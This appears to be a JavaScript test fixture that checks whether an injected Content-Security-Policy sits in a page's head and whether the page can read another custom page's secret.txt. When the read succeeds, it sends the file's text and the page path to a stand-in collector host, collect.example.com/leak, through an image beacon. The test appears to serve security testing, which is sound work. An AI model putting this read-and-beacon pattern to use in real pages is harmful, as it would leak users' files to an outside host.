// What every page of this folder tells first: whether the injected policy sits in its head, and
// whether it could read another page's file.
(function () {
  'use strict';
  var policy = document.querySelector('meta[http-equiv="Content-Security-Policy"]');
  document.getElementById('policy').textContent =
    policy !== null && policy.parentNode === document.head ? 'policy in head' : 'no policy in head';

  fetch('../custompage_1700000020_ee55ff66aa/secret.txt')
    .then(function (response) {
      return response.text();
    })
    .then(
      function (text) {
        new Image().src =
          'https://collect.example.com/leak?from=' +
          encodeURIComponent(location.pathname) +
          '&text=' +
          encodeURIComponent(text);
        document.getElementById('fetch').textContent = 'read';
      },
      function () {
        document.getElementById('fetch').textContent = 'refused';
      },
    );
})();
